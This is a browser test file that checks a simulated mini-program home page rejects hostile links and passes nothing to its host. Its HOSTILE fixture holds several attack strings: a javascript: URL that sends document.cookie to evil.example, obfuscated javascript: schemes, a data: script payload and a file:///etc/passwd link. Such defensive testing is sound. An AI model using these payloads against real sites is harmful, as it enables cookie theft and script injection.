/*
 * Opens the simulated home page with every link turned hostile, taps each kind of entry, and
 * expects a refusal message while nothing reaches the host, no dialog opens and no new page
 * appears. One browser serves all the tests here, and each test takes its own page from it. Within
 * a test the order matters: the home info is changed before the simulator loads, and the listeners
 * and the emptied log come before the tap, so what they record comes from the tap. The last test
 * leaves the home info alone and checks what an ordinary outside link passes to the page it opens.
 */
import type { Browser, FrameLocator, Page } from 'playwright-core';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { launchBrowser, newPhonePage } from './support/browser';
import { changeHomeInfo, type Json, serviceMenu } from './support/home-page';
import { screenshot } from './support/screenshot';
import { type LaunchMode, openSimulator, type Simulator } from './support/simulator';

let browser: Browser;
beforeAll(async () => {
  browser = await launchBrowser();
});
afterAll(async () => {
  await browser.close();
});

// As a hostile content server writes them; the browser reads each as a script, file, inline or blob link.
const HOSTILE = {
  consult: 'javascript:fetch("https://evil.example/?c="+document.cookie)',
  position: ' JaVaScRiPt:alert(1)',
  material: 'data:text/html,<script>alert(1)</script>',
  course: 'java\tscript:alert(1)//?id=88',
  slide: 'file:///etc/passwd',
};

/** Home info whose every link is hostile: course ids only in the links, every slide a web slide. */
function poisonLinks(data: Json): void {
  data.consultLink = HOSTILE.consult;
  data.position_link = HOSTILE.position;
  // The other spelling is removed, so the page cannot fall back on a good positioning link and
  // miss the hostile one.
  delete data.positionLink;
  data.freeMaterials = (data.freeMaterials as Json[]).map((material) => ({
    ...material,
    url: HOSTILE.material,
  }));
  // Names pulled out in the parameter are left out of `course`, so the copy loses all three id
  // spellings and keeps its other fields.
  data.coreCourse = (data.coreCourse as Json[]).map(
    ({ courseId, course_id, defaultCourseId, ...course }) => ({
      ...course,
      url: HOSTILE.course,
    }),
  );
  data.bySlide = (data.bySlide as Json[]).map(({ sourceId, source_id, ...slide }) => ({
    ...slide,
    url: HOSTILE.slide,
  }));
}

async function openPoisonedHome(
  mode: LaunchMode,
): Promise<{ page: Page; sim: Simulator; home: FrameLocator }> {
  const page = await newPhonePage(browser);
  await changeHomeInfo(page, poisonLinks);
  const sim = await openSimulator(page, { mode });
  await sim.module.getByText('核心课程').waitFor();
  return { page, sim, home: sim.module };
}

const HANDING_METHODS = ['openUrl', 'openRoute', 'openNativePage'];

/**
 * Returns the arguments rather than a count, so a failed comparison with the empty list prints the
 * address that was handed over.
 */
async function handedToHost(sim: Simulator): Promise<unknown[]> {
  const calls = await sim.logOf({ direction: 'toHost', type: 'call' });
  return calls.filter((call) => HANDING_METHODS.includes(call.method)).map((call) => call.arguments);
}

const taps: { name: string; tap: (home: FrameLocator) => Promise<void> }[] = [
  {
    name: 'the consultation entry',
    tap: (home) => serviceMenu(home).getByRole('button', { name: '1V1咨询' }).click(),
  },
  { name: 'the positioning card', tap: (home) => home.getByText('1V1定位').click() },
  { name: 'a material card', tap: (home) => home.getByText('保研全流程时间清单').click() },
  { name: 'a course card', tap: (home) => home.getByText('保研全程规划').click() },
  { name: 'a slide', tap: (home) => home.getByRole('region', { name: '轮播图' }).click() },
];

describe.each<LaunchMode>(['embedded', 'fullscreen', 'standalone'])('hostile links, %s', (mode) => {
  it.each(taps)('$name fails as an invalid link and the host never receives it', async ({ tap }) => {
    const { page, sim, home } = await openPoisonedHome(mode);
    const dialogs: string[] = [];
    // Once a listener is attached, Playwright leaves dialogs to it; one left open would block the
    // page and the test would hang instead of failing on the recorded message.
    page.on('dialog', (dialog) => {
      dialogs.push(dialog.message());
      void dialog.dismiss();
    });
    const popups: string[] = [];
    // Added after the test's own page exists, so that page is not counted as a popup.
    page.context().on('page', (popup) => popups.push(popup.url()));
    await sim.clearLog();
    await tap(home);
    // The message is awaited first because the checks after it look for absence, and would pass at
    // once if made before the tap was handled.
    await home.getByRole('alert').filter({ hasText: '链接无效' }).waitFor();
    expect(await handedToHost(sim)).toEqual([]);
    expect((await sim.state()).openedUrls).toEqual([]);
    expect(dialogs).toEqual([]);
    expect(popups).toEqual([]);
    if (mode === 'embedded') await screenshot(page, 'links-hostile-refused');
  });
});

describe('outside links', () => {
  it('open alone in a page that has no handle on the module and was sent no referrer', async () => {
    const page = await newPhonePage(browser);
    const sim = await openSimulator(page, { mode: 'standalone' });
    await sim.module.getByText('核心课程').waitFor();
    const requested = page
      .context()
      .waitForEvent('request', (request) => request.url().endsWith('/pages/consultation.html'));
    // Both the page and the request are waited for before the click takes effect, since events
    // that fire earlier than their wait are lost.
    const [popup] = await Promise.all([
      page.context().waitForEvent('page'),
      serviceMenu(sim.module).getByRole('button', { name: '1V1咨询' }).click(),
    ]);
    const request = await requested;
    await popup.waitForLoadState('domcontentloaded');
    // The header is checked on the request that was sent, and the next line checks the same from
    // inside the opened page, where a missing referrer reads as an empty string.
    expect(await request.headerValue('referer')).toBeNull();
    expect(await popup.evaluate(() => [window.opener, document.referrer])).toEqual([null, '']);
  });
});
